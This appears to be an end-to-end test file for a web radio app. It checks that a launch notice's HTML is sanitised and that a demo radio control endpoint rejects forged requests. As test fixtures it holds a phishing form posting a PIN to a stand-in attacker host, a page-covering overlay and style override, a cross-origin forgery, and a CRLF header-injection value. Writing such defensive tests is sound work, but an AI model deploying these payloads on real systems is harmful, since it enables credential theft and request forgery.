import type { Page } from "playwright-core";
import { afterEach, describe, expect, it } from "vitest";
import { acknowledgeNotice, NOTICE_TITLE } from "./support/app";
import { closeBrowser, eventually, newAppPage, pageErrors } from "./support/browser";
import { e2eEnv } from "./support/env";
import { resetDemoRadio, setDemoHeaders } from "./support/radio";
import { motionSettled } from "./support/settle";

// Interstitials are switched off so that nothing but the notice sits over the splash.
const NO_INTERSTITIALS = "/?testAds=failLoads";
// Any attempt: retries ask for the chunk with an attempt number in the query.
const SANITISER_CHUNK = /\/assets\/purify\.es-[^/?]*\.js(\?|$)/;

afterEach(async () => {
  await closeBrowser();
});

const noticeDialog = (page: Page) => page.getByRole("dialog", { name: NOTICE_TITLE });
/** The stored "launchNoticeShown" value, or null while it was never written. */
const shownFlag = (page: Page) =>
  page.evaluate(() => {
    const stored = localStorage.getItem("prefs.launchNoticeShown");
    return stored === null ? null : String((JSON.parse(stored) as { v: unknown }).v);
  });

/**
 * Serves the app with another notice body in its configuration, as a crafted publisher
 * configuration would carry it. Resolves to whether the body was found and replaced.
 */
async function withNoticeBody(page: Page, html: string): Promise<() => boolean> {
  const encoded = Buffer.from(html, "utf8").toString("base64");
  let replaced = false;
  await page.route(/\/assets\/index-[^/]*\.js$/, async (route) => {
    const response = await route.fetch();
    const script = await response.text();
    const changed = script.replace(/bodyBase64:"[A-Za-z0-9+/=]*"/, `bodyBase64:"${encoded}"`);
    replaced ||= changed !== script;
    await route.fulfill({ response, body: changed });
  });
  return () => replaced;
}

/** A notice body whose formatting the sanitised notice keeps and the plain-text fallback drops. */
const FORMATTED_BODY = "<p><strong>Formatted</strong> notice</p><ul><li>one point</li></ul>";
/** The dialog's formatting elements and its text, to tell the sanitised body from the fallback. */
const shownBody = (page: Page) =>
  noticeDialog(page).evaluate((el) => ({
    formatting: el.querySelectorAll("strong, li").length,
    text: /Formatted notice\s*one point/.test(el.textContent ?? ""),
  }));

describe("launch notice", () => {
  it("loads a sanitiser chunk that failed once again, and shows the notice formatted", async () => {
    let attempts = 0;
    let replaced = () => false;
    const page = await newAppPage({
      path: NO_INTERSTITIALS,
      beforeLoad: async (p) => {
        replaced = await withNoticeBody(p, FORMATTED_BODY);
        await p.route(SANITISER_CHUNK, (route) =>
          ++attempts === 1 ? route.abort("failed") : route.continue(),
        );
      },
    });
    await expect.poll(() => noticeDialog(page).isVisible(), { timeout: 15_000 }).toBe(true);
    expect(replaced()).toBe(true);
    expect(await shownBody(page)).toEqual({ formatting: 2, text: true });
    expect(attempts).toBe(2);
  });

  it("shows the body as text when the sanitiser never loads, and records it as seen only on OK", async () => {
    let attempts = 0;
    const page = await newAppPage({
      path: NO_INTERSTITIALS,
      beforeLoad: async (p) => {
        await withNoticeBody(p, FORMATTED_BODY);
        await p.route(SANITISER_CHUNK, (route) => {
          attempts++;
          return route.abort("failed");
        });
      },
    });
    await expect.poll(() => noticeDialog(page).isVisible(), { timeout: 20_000 }).toBe(true);
    expect(await shownBody(page)).toEqual({ formatting: 0, text: true });
    // Every attempt reached the network: none was answered from the failed first one.
    expect(attempts).toBe(3);
    // The notice's effects have run once its entrance is over: a flag written on showing is there by then.
    await motionSettled(page);
    expect(await shownFlag(page)).toBeNull();
    await acknowledgeNotice(page);
    expect(
      await eventually(
        () => shownFlag(page),
        (v) => v === "true",
      ),
    ).toBe("true");
  });

  it("pads the body and starts focus on the dialog's first control", async () => {
    const page = await newAppPage({ path: NO_INTERSTITIALS });
    const dialog = noticeDialog(page);
    await expect.poll(() => dialog.isVisible(), { timeout: 15_000 }).toBe(true);
    const body = dialog.getByText(/⭐/).first();
    const [paper, text] = [(await dialog.boundingBox())!, (await body.boundingBox())!];
    expect(text.x - paper.x).toBeGreaterThanOrEqual(16);
    expect(paper.x + paper.width - (text.x + text.width)).toBeGreaterThanOrEqual(16);
    const focused = await page.evaluate(() => {
      const active = document.activeElement;
      return { text: active?.textContent, role: active?.getAttribute("role"), tag: active?.tagName };
    });
    expect(focused).toEqual({ text: "OK", role: null, tag: "BUTTON" });
  });

  it("keeps a notice's formatting but nothing that styles or acts outside the dialog", async () => {
    let replaced = () => false;
    const page = await newAppPage({
      path: NO_INTERSTITIALS,
      beforeLoad: async (p) => {
        replaced = await withNoticeBody(
          p,
          "<style>body, #root { background: rgb(255, 0, 0) !important; }</style>" +
            '<p style="position: fixed; inset: 0; z-index: 99999; background: rgb(0, 0, 255)" class="MuiBackdrop-root">Covered</p>' +
            '<form action="https://evil.test/steal" method="post"><input name="pin" placeholder="PIN"><button>Send</button></form>' +
            '<p><strong>Bold</strong> and <em>kind</em></p><ul><li>one</li></ul><a href="https://example.org/rate">rate us</a>',
        );
      },
    });
    const dialog = noticeDialog(page);
    await expect.poll(() => dialog.isVisible(), { timeout: 15_000 }).toBe(true);
    expect(replaced()).toBe(true);
    const inside = await dialog.evaluate((el) => ({
      styles: el.querySelectorAll("style, [style*='fixed'], form, input").length,
      covered: getComputedStyle([...el.querySelectorAll("p")].find((p) => p.textContent === "Covered")!)
        .position,
      formatting: ["strong", "em", "li", "a[href]"].map((s) => el.querySelectorAll(s).length),
      background: getComputedStyle(document.body).backgroundColor,
    }));
    expect(inside).toMatchObject({ styles: 0, covered: "static", formatting: [1, 1, 1, 1] });
    expect(inside.background).not.toBe("rgb(255, 0, 0)");
    // A real pointer click: an overlay laid over the dialog would take it.
    await dialog.getByRole("button", { name: "OK" }).click({ timeout: 5_000 });
    await expect.poll(() => dialog.count()).toBe(0);
    expect(pageErrors(page)).toEqual([]);
  });
});

/** The icy-name a new listener of the demo mount gets. */
async function demoStationName(): Promise<string | null> {
  const res = await fetch(`${e2eEnv().demoRadioUrl}/demo.mp3`);
  const name = res.headers.get("icy-name");
  await res.body?.cancel();
  return name;
}

describe("demo radio controls", () => {
  it("refuse a web page on another origin, and values with line breaks, while test code still gets through", async () => {
    const { demoRadioUrl } = e2eEnv();
    const page = await newAppPage({ path: NO_INTERSTITIALS });
    const forge = `${demoRadioUrl}/_control/headers?mount=/demo.mp3&name=Forged`;
    const answered = page.waitForResponse((r) => r.url() === forge);
    // The most a page can do: a no-cors POST, which needs no preflight and no CORS answer.
    await page.evaluate((url) => fetch(url, { method: "POST", mode: "no-cors" }).then(() => "sent"), forge);
    expect((await answered).status()).toBe(403);
    expect(await demoStationName()).not.toBe("Forged");

    const split = await fetch(
      `${demoRadioUrl}/_control/headers?mount=/demo.mp3&name=a%0d%0aX-Injected:%201`,
      {
        method: "POST",
      },
    );
    expect(split.status).toBe(400);
    // The next listener is served as before: nothing was stored and the server is up.
    expect(await demoStationName()).toBe("Demo Radio");

    await setDemoHeaders("/demo.mp3", { name: "From the test" });
    expect(await demoStationName()).toBe("From the test");
    await resetDemoRadio();
    expect(await demoStationName()).toBe("Demo Radio");
  });
});
